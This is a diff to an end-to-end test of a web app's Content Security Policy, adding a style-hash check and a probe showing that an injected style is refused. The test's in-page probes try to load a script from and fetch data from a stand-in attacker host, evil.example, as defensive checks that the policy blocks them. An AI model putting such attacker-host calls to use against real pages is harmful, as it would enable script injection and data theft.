@@ -1,10 +1,11 @@
 // The page's security policy as the browser applies it: a script from another origin and inline
 // handlers are refused, and the only origins admitted are those the build settings name.
+import { createHash } from 'node:crypto'
 import { fileURLToPath } from 'node:url'
 import { loadEnv } from 'vite'
 import { test, expect } from './fixtures'
 import { AppPage } from './pages/app'
-import { BUILD_USES_PAYPAL, contentSecurityPolicy, PAYPAL_ORIGINS, PIXEL_EVENTS_ORIGIN, PIXEL_SCRIPT_ORIGIN } from '../src/app/csp'
+import { contentSecurityPolicy, PAYPAL_ORIGINS, PIXEL_EVENTS_ORIGIN, PIXEL_SCRIPT_ORIGIN } from '../src/app/csp'
 import { readSettings } from '../src/app/settings'
 
 const root = fileURLToPath(new URL('..', import.meta.url))
@@ -23,16 +24,24 @@ test('the page refuses script from another origin and inline, and admits only th
   const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute('content')
   // The demo build: the committed settings with the phone stand-in switched on.
   const settings = readSettings({ ...loadEnv('production', root, 'VITE_'), VITE_NATIVE_DOUBLE: 'true' })
-  expect(policy).toBe(contentSecurityPolicy(settings))
+  // The splash's style is admitted by the hash of the text the page holds.
+  const splash = await page.evaluate(() => [...document.querySelectorAll('style')].map((style) => style.textContent ?? ''))
+  const styleHashes = splash.slice(0, 1).map((text) => `sha256-${createHash('sha256').update(text).digest('base64')}`)
+  expect(policy).toBe(contentSecurityPolicy({ ...settings, styleHashes }))
   const named = [
     ...[settings.apiBase, ...settings.mediaOrigins].filter((address) => /^https?:/.test(address)).map((address) => new URL(address).origin),
     ...(settings.pixelId ? [PIXEL_EVENTS_ORIGIN, ...(settings.pixelScriptUrl ? [PIXEL_SCRIPT_ORIGIN] : [])] : []),
-    ...(BUILD_USES_PAYPAL ? PAYPAL_ORIGINS : []),
+    ...(settings.paypal ? PAYPAL_ORIGINS : []),
   ]
   expect([...new Set(policy!.match(/https?:\/\/[^\s;]+/g) ?? [])].sort()).toEqual([...new Set(named)].sort())
 
+  // The app itself draws with nothing the policy refuses.
+  expect(await page.evaluate(() => (window as unknown as { __violations: string[] }).__violations)).toEqual([])
   const tried = await page.evaluate(async () => {
     const w = window as unknown as { __ran: string[]; __violations: string[] }
+    const style = document.createElement('style')
+    style.textContent = 'body { visibility: hidden }'
+    document.head.append(style)
     const remote = document.createElement('script')
     remote.src = 'https://evil.example/x.js'
     const loaded = new Promise<string>((resolve) => {
@@ -54,12 +63,13 @@ test('the page refuses script from another origin and inline, and admits only th
     const fetched = await fetch('https://evil.example/data').then(() => 'answered', () => 'refused')
     const remoteResult = await loaded
     await new Promise((resolve) => setTimeout(resolve, 100))
-    return { remote: remoteResult, fetched, ran: [...w.__ran], violations: [...new Set(w.__violations)].sort() }
+    return { remote: remoteResult, fetched, ran: [...w.__ran], restyled: getComputedStyle(document.body).visibility === 'hidden', violations: [...new Set(w.__violations)].sort() }
   })
   expect(tried).toEqual({
     remote: 'refused',
     fetched: 'refused',
     ran: [],
-    violations: ['connect-src', 'script-src-attr', 'script-src-elem'],
+    restyled: false,
+    violations: ['connect-src', 'script-src-attr', 'script-src-elem', 'style-src-elem'],
   })
 })
